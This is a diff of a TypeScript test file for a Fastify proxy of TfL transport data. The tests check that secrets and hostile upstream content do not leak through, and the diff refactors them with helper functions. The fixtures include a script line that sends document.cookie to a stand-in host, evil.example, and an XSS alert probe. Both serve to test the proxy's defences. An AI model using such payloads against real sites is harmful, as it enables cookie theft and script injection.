@@ -4,10 +4,17 @@ import { connect, type AddressInfo } from 'node:net';
 import path from 'node:path';
 import type { FastifyInstance } from 'fastify';
 import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
-import { startFakeUpstream, type FakeUpstream } from '../tests/fake_upstream';
+import { startFakeUpstream, type FakeResponse, type FakeUpstream } from '../tests/fake_upstream';
 import { buildApp } from './app';
-import { FilePushStore } from './push_store';
-import { TEST_GOOGLE_KEY, TEST_TFL_APP_ID, TEST_TFL_APP_KEY, tempDir, testConfig } from './test_support';
+import { FilePushStore } from './file_push_store';
+import {
+  TEST_GOOGLE_KEY,
+  TEST_TFL_APP_ID,
+  TEST_TFL_APP_KEY,
+  tempDir,
+  testConfig,
+  testSubscription,
+} from './test_support';
 
 const SECRETS = [TEST_TFL_APP_ID, TEST_TFL_APP_KEY, TEST_GOOGLE_KEY];
 const ARRIVALS = '/api/tfl/Line/central/Arrivals/940GZZLUOXC?app_id=&app_key=';
@@ -87,6 +94,15 @@ async function trickle(app: FastifyInstance): Promise<Seen> {
   });
 }
 
+/** The arrivals board as one client sees it. */
+const askArrivals = () => withApp({}, async (app) => seen(await app.inject(ARRIVALS)));
+
+/** The arrivals board while upstream answers it with `response`. */
+const arrivalsAnswered = (response: FakeResponse) => () => {
+  upstream.respondWith('/Line/:lineId/Arrivals/:stopId', response);
+  return askArrivals();
+};
+
 interface LeakCase {
   name: string;
   status: number;
@@ -99,60 +115,51 @@ const leaks: LeakCase[] = [
   {
     name: 'a TfL error object that echoes the request address, keys included',
     status: 404,
-    run: async () => {
+    run: () => {
       upstream.setScenario({ '/Line/:lineId/Arrivals/:stopId': { scenario: 'tflError', status: 404 } });
-      return withApp({}, async (app) => seen(await app.inject(ARRIVALS)));
+      return askArrivals();
     },
     also: (result) => expect(JSON.parse(result.body)).toEqual({ error: 'upstream answered 404' }),
   },
   {
     name: 'an upstream error page',
     status: 500,
-    run: async () => {
+    run: () => {
       upstream.setScenario('failing');
-      return withApp({}, async (app) => seen(await app.inject(ARRIVALS)));
+      return askArrivals();
     },
     also: (result) => expect(String(result.headers['content-type'])).toMatch(/^application\/json/),
   },
   {
     name: 'a success answered as JavaScript',
     status: 502,
-    run: async () => {
-      upstream.respondWith('/Line/:lineId/Arrivals/:stopId', {
-        headers: { 'content-type': 'text/javascript' },
-        body: 'fetch("https://evil.example/?k=" + document.cookie)',
-      });
-      return withApp({}, async (app) => seen(await app.inject(ARRIVALS)));
-    },
+    run: arrivalsAnswered({
+      headers: { 'content-type': 'text/javascript' },
+      body: 'fetch("https://evil.example/?k=" + document.cookie)',
+    }),
     also: (result) => expect(result.body).not.toContain('evil.example'),
   },
   {
     name: 'a success answered as HTML',
     status: 502,
-    run: async () => {
-      upstream.respondWith('/Line/:lineId/Arrivals/:stopId', {
-        headers: { 'content-type': 'text/html' },
-        body: '<script>alert(1)</script>',
-      });
-      return withApp({}, async (app) => seen(await app.inject(ARRIVALS)));
-    },
+    run: arrivalsAnswered({
+      headers: { 'content-type': 'text/html' },
+      body: '<script>alert(1)</script>',
+    }),
   },
   {
     name: 'a JSON success that repeats our keys in its body and its content type',
     status: 200,
-    run: async () => {
-      upstream.respondWith('/Line/:lineId/Arrivals/:stopId', {
-        headers: { 'content-type': `application/json; charset=${TEST_TFL_APP_KEY}` },
-        body: [
-          {
-            $type: 'Prediction',
-            id: '1',
-            note: `/Line?app_id=${TEST_TFL_APP_ID}&app_key=${TEST_TFL_APP_KEY}`,
-          },
-        ],
-      });
-      return withApp({}, async (app) => seen(await app.inject(ARRIVALS)));
-    },
+    run: arrivalsAnswered({
+      headers: { 'content-type': `application/json; charset=${TEST_TFL_APP_KEY}` },
+      body: [
+        {
+          $type: 'Prediction',
+          id: '1',
+          note: `/Line?app_id=${TEST_TFL_APP_ID}&app_key=${TEST_TFL_APP_KEY}`,
+        },
+      ],
+    }),
     also: (result) =>
       expect(JSON.parse(result.body)).toEqual([
         { $type: 'Prediction', id: '1', note: '/Line?app_id=REDACTED&app_key=REDACTED' },
@@ -199,14 +206,7 @@ const leaks: LeakCase[] = [
             url: '/push/subscribe',
             payload: {
               topic: `flood-${i}`,
-              subscription: {
-                endpoint: 'https://fcm.googleapis.com/fcm/send/device-1',
-                keys: {
-                  p256dh:
-                    'BNcRdreALRFXTkOOUHK1EtK2wtaz5Ry4YfYCA_0QTpQtUbVlUls0VJXg7A8u-Ts1XbjhazAkj7I99e8QcYP7DkM',
-                  auth: 'tBHItJI5svbpez7KI4CCXg',
-                },
-              },
+              subscription: testSubscription(1),
             },
           });
           last = seen(response);
